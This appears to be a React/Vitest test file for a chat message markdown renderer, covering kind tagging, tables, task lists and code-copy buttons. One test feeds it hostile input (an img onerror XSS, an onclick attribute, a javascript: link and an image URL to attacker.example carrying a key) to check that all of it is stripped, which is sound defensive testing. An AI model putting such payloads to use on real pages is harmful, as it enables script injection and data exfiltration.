import { act, fireEvent, render, screen } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { setPageChannel } from "../platform";
import { FakeChannel, flush } from "../test/fakeChannel";
import { renderMessageContent } from "./MarkdownContent";

let channel: FakeChannel;
beforeEach(() => {
  channel = new FakeChannel();
  setPageChannel(channel);
});
afterEach(() => {
  setPageChannel(null);
  vi.useRealTimers();
});

describe("renderMessageContent", () => {
  it.each([
    ["🧠 **THINKING** about it", "thinking"],
    ["Running:   apt update ", "running"],
    ["Command Output:\n```\nok\n```", "output"],
    ["Command Failed. Error:\n```\nno\n```", "failed"],
    ["Plain **text** mentioning Running: later", null],
  ])("%j -> %s", (text, kind) => {
    const { container } = render(<>{renderMessageContent(text)}</>);
    expect(container.firstElementChild!.getAttribute("data-kind")).toBe(kind);
  });

  it("shows the command of a Running: text as inline code and heads failures", () => {
    render(<>{renderMessageContent("Running:   apt update ")}</>);
    expect(screen.getByText("apt update").tagName).toBe("CODE");
    render(<>{renderMessageContent("Command Failed. Error:\n```\nx\n```")}</>);
    expect(screen.getByText(/Command Failed$/)).toBeTruthy();
  });

  it("renders no raw HTML, no script links and never loads images", async () => {
    const hostile =
      'Hi <img src=x onerror="alert(1)"> <b onclick="x()">b</b>\n\n[click](javascript:alert(1)) [site](https://example.org/a)\n\n' +
      "![secret](https://attacker.example/?d=key) ![local](data:image/png;base64,AAAA)";
    const { container } = render(<>{renderMessageContent(hostile)}</>);
    expect(container.querySelectorAll("img, b, script, iframe")).toHaveLength(0);
    for (const el of Array.from(container.querySelectorAll("*"))) {
      for (const attr of Array.from(el.attributes)) expect(attr.name.startsWith("on")).toBe(false);
      expect(el.getAttribute("href")).toBeNull();
    }
    expect(container.textContent).toContain("[image: secret]");

    fireEvent.click(screen.getByText("click"));
    fireEvent.click(screen.getByText("site"));
    await flush();
    expect(channel.commandCalls()).toEqual([{ name: "open_external_link", args: { url: "https://example.org/a" } }]);
  });

  it("renders GitHub tables and task lists", () => {
    const { container } = render(<>{renderMessageContent("| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] done\n\n~~old~~")}</>);
    expect(container.querySelector("table td")!.textContent).toBe("1");
    expect(container.querySelector("input[type=checkbox]")).not.toBeNull();
    expect(container.querySelector("del")!.textContent).toBe("old");
  });
});

describe("code blocks", () => {
  it("highlights code with a language and copies it without the final line feed", async () => {
    vi.useFakeTimers();
    const writes: string[] = [];
    Object.defineProperty(navigator, "clipboard", { value: { writeText: async (t: string) => void writes.push(t) }, configurable: true });
    const { container } = render(<>{renderMessageContent("```bash\necho hi\nls\n```\n\n```\nplain\n```")}</>);
    expect(container.querySelector(".hljs")).not.toBeNull();
    const buttons = screen.getAllByText("Copy");
    expect(buttons).toHaveLength(1);
    await act(async () => {
      fireEvent.click(buttons[0]);
      await flush();
    });
    expect(writes).toEqual(["echo hi\nls"]);
    expect(screen.getByText("Copied!")).toBeTruthy();
    act(() => void vi.advanceTimersByTime(1999));
    expect(screen.queryByText("Copied!")).not.toBeNull();
    act(() => void vi.advanceTimersByTime(1));
    expect(screen.getByText("Copy")).toBeTruthy();
  });
});
